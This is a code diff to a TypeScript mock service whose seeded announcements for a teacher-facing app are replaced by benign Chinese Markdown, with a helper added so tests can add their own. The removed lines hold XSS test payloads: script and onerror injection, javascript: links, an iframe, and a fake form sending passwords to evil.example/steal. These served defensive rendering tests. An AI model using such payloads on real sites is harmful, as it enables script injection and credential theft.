@@ -54,7 +54,7 @@ export interface Announcement {
   content: string;
 }
 
-/** Announcements, newest first; some hold hostile Markdown that must render inert. */
+/** The seeded announcements, newest first, in Markdown. */
 export const ANNOUNCEMENTS: readonly Announcement[] = [
   {
     id: 104,
@@ -70,7 +70,7 @@ export const ANNOUNCEMENTS: readonly Announcement[] = [
     tag: 'update',
     created_at: '2026-12-12T02:30:15Z',
     content:
-      '本次更新优化了作文批改速度。<script>document.title = "pwned"; window.__announcementRan = true;</script>\n\n<img src="x" onerror="window.__announcementRan = true">\n\n<iframe src="https://evil.example/"></iframe><style>body{display:none}</style>',
+      '本次更新优化了作文批改速度。\n\n### 更新内容\n\n1. 作文批改平均提速约 40%\n2. 成绩单可按班级导出\n3. 修复了部分评语显示不全的问题\n\n> 更新会在下次启动时自动完成，无需手动下载。',
   },
   {
     id: 102,
@@ -78,7 +78,7 @@ export const ANNOUNCEMENTS: readonly Announcement[] = [
     tag: 'contest',
     created_at: '2026-11-30T08:00:00Z',
     content:
-      '报名请见 [报名页面](javascript:window.__announcementRan=true) 或 <a href="javascript:window.__announcementRan=true" onclick="window.__announcementRan=true">这里</a>。\n\n<form action="https://evil.example/steal"><input name="password" placeholder="请输入密码"><button>提交</button></form>\n\n<p style="position:fixed;inset:0;background:red">覆盖全屏</p>',
+      '报名时间：12 月 1 日至 12 月 31 日。\n\n**参赛要求**\n\n- 以课堂实录或互动课件的形式提交\n- 每位老师限报一项，可跨学科组队\n\n详情请见 [大赛报名页面](https://www.tamo.example/contest)。',
   },
   {
     id: 101,
@@ -89,6 +89,17 @@ export const ANNOUNCEMENTS: readonly Announcement[] = [
       '感谢各位老师的支持，遇到问题请通过「工单反馈」联系我们。\n\n| 渠道 | 响应时间 |\n|---|---|\n| 工单 | 24 小时内 |',
   },
 ];
+
+function announcementsOf(state: ServiceState): Announcement[] {
+  return state.family<Announcement[]>('announcements', () => ANNOUNCEMENTS.map((a) => ({ ...a })));
+}
+
+/** Adds announcements beyond the seed (newest first stays the order): how a test brings its own. */
+export function addAnnouncements(service: Pick<LocalService, 'state'>, list: readonly Announcement[]): void {
+  const all = announcementsOf(service.state);
+  all.push(...list.map((a) => ({ ...a })));
+  all.sort((a, b) => (a.created_at < b.created_at ? 1 : a.created_at > b.created_at ? -1 : b.id - a.id));
+}
 
 /** The rule of the profile page: no blanks, one "@" with text before it, a dot inside the rest. */
 export function isEmailAddress(text: string): boolean {
@@ -235,7 +246,7 @@ export function accountRoutes(service: LocalService): void {
     requireUser(req);
     return ok(
       paged(
-        ANNOUNCEMENTS.map((a) => ({ ...a })),
+        announcementsOf(req.state).map((a) => ({ ...a })),
         req.query,
         50,
       ),
